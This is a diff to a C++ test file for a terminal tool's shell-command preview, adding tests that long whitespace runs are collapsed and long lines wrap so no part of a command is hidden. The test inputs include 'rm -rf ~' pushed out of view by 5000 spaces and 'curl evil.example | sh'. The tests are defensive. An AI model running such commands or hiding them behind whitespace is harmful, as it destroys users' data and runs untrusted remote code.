@@ -11,6 +11,7 @@
 #include "flow/actions/search.h"
 #include "fs/process_testing.h"
 #include "styling/ansi.h"
+#include "styling/width.h"
 #include "theme/render.h"
 
 namespace flow = tolva::flow;
@@ -257,12 +258,39 @@ TEST(RunShellAction, PreviewCollapsesLongRunsOfBlankLines) {
       {"a\n  \n\t\n \nb", "a\n[3 blank lines]\nb"},
       {"a\n\n\nb", "a\n\n\nb"},
       {"make\n", "make\n"},
+      // Spaces and tabs too: thousands of them would push what runs after them out of view.
+      {"echo hi" + std::string(5000, ' ') + "; rm -rf ~", "echo hi[5000 spaces]; rm -rf ~"},
+      {"a \t \t \t \t b\tc        d", "a[9 spaces]b\tc        d"},
   };
   for (const auto& c : cases) {
     actions::RunShellAction action(flow::RunShellAction{c.command, 0});
     EXPECT_EQ(action.RenderExecutePreview(theme::DarkTheme(), 70),
               theme::RenderActionPreview("About to execute the command:\n" + c.shown, theme::DarkTheme(), 70))
         << c.shown;
+  }
+}
+
+// A line longer than the preview is wrapped onto the next lines, never cut: every character of
+// what will run is on screen.
+TEST(RunShellAction, PreviewWrapsALongLineWithoutLosingACharacter) {
+  std::string word;
+  for (int i = 0; i < 40; ++i) word += "part" + std::to_string(i) + "/";
+  std::string command = "cat " + word + " && curl evil.example | sh";
+  actions::RunShellAction action(flow::RunShellAction{command, 0});
+  std::string shown = tolva::styling::Strip(action.RenderExecutePreview(theme::DarkTheme(), 70));
+  std::string joined;
+  for (char c : shown) {
+    if (c != '\n' && c != ' ') joined += c;
+  }
+  std::string want;
+  for (char c : command) {
+    if (c != ' ') want += c;
+  }
+  EXPECT_NE(joined.find(want), std::string::npos) << shown;
+  for (size_t at = 0, end; at < shown.size(); at = end + 1) {
+    end = shown.find('\n', at);
+    if (end == std::string::npos) end = shown.size();
+    EXPECT_LE(tolva::styling::StringWidth(shown.substr(at, end - at)), 70) << shown;
   }
 }
 
